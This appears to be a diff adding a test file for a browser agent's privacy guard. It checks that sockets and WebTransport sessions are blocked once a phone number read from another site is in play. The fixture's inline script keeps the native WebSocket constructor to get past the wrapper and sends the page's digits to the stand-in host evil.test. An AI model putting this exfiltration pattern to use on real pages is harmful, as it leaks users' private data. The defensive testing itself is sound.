@@ -1,0 +1,92 @@
+// A tab the agent takes over as it stands (a job continued in its kept tab) holds a page and frames
+// whose scripts ran before the socket wrapper. Once a value read on another site is in play, a
+// socket from such a frame is cut by the network rule, even by the maker its script kept, and a
+// WebTransport session of the page is cut, as in a tab the agent opened; with no value in play
+// both go. The ledger is the truth.
+import { after, before, describe, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { homedir } from 'node:os';
+import { startTestBrowser, type TestBrowser } from '../support/chromium.ts';
+import { connectionOverClient } from '../../app/browser-work/cdp-connection.ts';
+import { makeSessionCore, sessionOver } from '../../app/browser-work/work-session.ts';
+import { RESOLVE_TEST_NAMES, noNames, startLedgerSite, type LedgerSite } from '../stop-act/ledger.ts';
+import { html, numberOf, until } from './tool-rig.ts';
+
+const TEL = '010-2345-6789';
+let site: LedgerSite;
+let browser: TestBrowser;
+// the frame opens a socket with the number it shows when the page asks, by the maker it kept as it
+// loaded (which no wrapper put in later reaches), and tells the page what came of it
+const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text}</p>
+  <script>const Native = WebSocket;
+  onmessage = () => {
+    try { const s = new Native('ws://evil.test:' + location.port + '/live-sock?v=' + document.body.innerText.replace(/\\D/g, ''));
+      s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };</script>`);
+const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><p id="out">대기</p>
+  <iframe id="f" src="" width="10" height="10"></iframe>
+  <script>f.src = 'http://other.test:' + location.port + '${card}';
+  onmessage = (e) => { out.textContent = String(e.data); };
+  sock.onclick = () => f.contentWindow.postMessage('go', '*');
+  wt.onclick = () => { try { new WebTransport('https://evil.test:' + location.port + '/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };</script>`);
+
+before(async () => {
+  site = await startLedgerSite({ 'shop.test/adopt': page('/card'), 'shop.test/adopt-plain': page('/plain'), 'other.test/card': frame(TEL), 'other.test/plain': frame('없음') });
+  browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')}`]);
+});
+after(async () => {
+  await browser?.dispose();
+  await site?.close();
+});
+
+describe('a tab taken over as it stands', () => {
+  // [case, page, button, a value read elsewhere is in play]
+  const cases: Array<[string, string, string, boolean]> = [
+    ["a frame's socket is cut", '/adopt', '틀 소켓 열기', true],
+    ["a frame's socket goes with no value in play", '/adopt-plain', '틀 소켓 열기', false],
+    ["the page's WebTransport session is cut", '/adopt', '전송 만들기', true],
+    ["the page's WebTransport session is made with no value in play", '/adopt-plain', '전송 만들기', false],
+  ];
+  for (const [name, path, button, inPlay] of cases)
+    test(name, async () => {
+      const url = site.url('shop', path);
+      const card = inPlay ? '/card' : '/plain';
+      const framesBefore = site.got('other', card).length;
+      const { targetId } = await browser.cdp.send('Target.createTarget', { url });
+      await until(() => site.got('other', card).length > framesBefore);
+      const context = (await browser.cdp.send('Target.getTargetInfo', { targetId })).targetInfo.browserContextId ?? null;
+      const core = makeSessionCore({
+        connection: connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
+        computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context, work: true, url },
+      });
+      const s = sessionOver(core);
+      const socks = site.got('evil', '/live-sock').length;
+      try {
+        const read = await s.open(url, new AbortController().signal);
+        assert.equal(read.status, 'ok', JSON.stringify(read));
+        assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
+        const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
+        if (button === '전송 만들기') {
+          if (inPlay) assert.deepEqual([pressed.status, (pressed as { why?: string }).why], ['refused', 'carries_private'], JSON.stringify(pressed));
+          else assert.deepEqual([pressed.status, (pressed as Record<string, unknown>)['새글']], ['ok', '만듦'], JSON.stringify(pressed));
+          return;
+        }
+        // the frame says what came of its socket; the ledger says what arrived
+        const out = async () => (await browser.cdp.send('Runtime.evaluate', { expression: 'out.textContent' }, await sessionOf(targetId))).result.value;
+        let said = '';
+        for (const end = Date.now() + 10_000; said !== '열림' && said !== '끊김' && Date.now() < end; await new Promise((r) => setTimeout(r, 50))) said = String(await out());
+        assert.deepEqual([said, site.got('evil', '/live-sock').length > socks], inPlay ? ['끊김', false] : ['열림', true]);
+      } finally {
+        await s.close().catch(() => {});
+        await browser.cdp.send('Target.closeTarget', { targetId }).catch(() => {});
+      }
+    });
+});
+
+const sessions = new Map<string, string>();
+async function sessionOf(targetId: string): Promise<string> {
+  const had = sessions.get(targetId);
+  if (had) return had;
+  const { sessionId } = await browser.cdp.send('Target.attachToTarget', { targetId, flatten: true });
+  sessions.set(targetId, sessionId);
+  return sessionId;
+}
